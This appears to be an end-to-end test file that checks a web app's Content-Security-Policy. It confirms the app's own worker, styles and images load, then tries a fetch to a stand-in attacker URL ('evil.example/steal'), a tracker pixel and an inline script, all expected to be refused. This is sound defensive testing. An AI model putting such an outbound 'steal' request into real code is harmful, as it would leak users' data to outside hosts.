import { beforeEach, expect, it } from "vitest";
import { control, describeE2E, openHome, settled, type TestWindow } from "./harness.ts";

describeE2E("the page's security policy", () => {
  beforeEach(() => control.reset());

  it("lets the app's own screens, pictures, styles and chat database run, and nothing else", async () => {
    const app = await openHome();
    const { page } = app;
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    expect(policy).toContain("connect-src 'self'");

    // the chat database: a worker and WebAssembly
    const db = await page.evaluate(() => (window as TestWindow).__qevraTest!.chatDb("lastMsgId", 501));
    expect(db.name).toBe("recruit_guest");
    // the kit's components and the upload samples: styles, pictures of the image service, data: and blob: pictures
    await page.evaluate(() => void (window as TestWindow).__qevraTest!.showKitSamples());
    await settled(page, { ignoreLoops: true });
    await page.goBack().catch(() => {});
    await page.evaluate(() => void (window as TestWindow).__qevraTest!.showUploadSamples());
    await settled(page, { ignoreLoops: true });
    expect(app.cspViolations).toEqual([]);

    // the page's own fetch, a script or a picture from elsewhere are refused
    const outcome = await page.evaluate(async () => {
      const fetched = await fetch("https://evil.example/steal").then(
        () => "sent",
        () => "refused",
      );
      const img = document.createElement("img");
      const loaded = new Promise<string>((r) => {
        img.onload = () => r("loaded");
        img.onerror = () => r("refused");
      });
      img.src = "https://tracker.example/pixel.gif";
      document.body.append(img);
      const script = document.createElement("script");
      script.textContent = "window.__inlineRan = true";
      document.body.append(script);
      return { fetched, img: await loaded, inline: (window as { __inlineRan?: boolean }).__inlineRan === true };
    });
    expect(outcome).toEqual({ fetched: "refused", img: "refused", inline: false });
    await expect.poll(() => app.cspViolations.map((v) => v.split(" ")[0]).sort()).toEqual(["connect-src", "img-src", "script-src-elem"]);
    expect(app.errors).toEqual([]);
    app.cspViolations.length = 0; // the refusals above were the point
  });
});
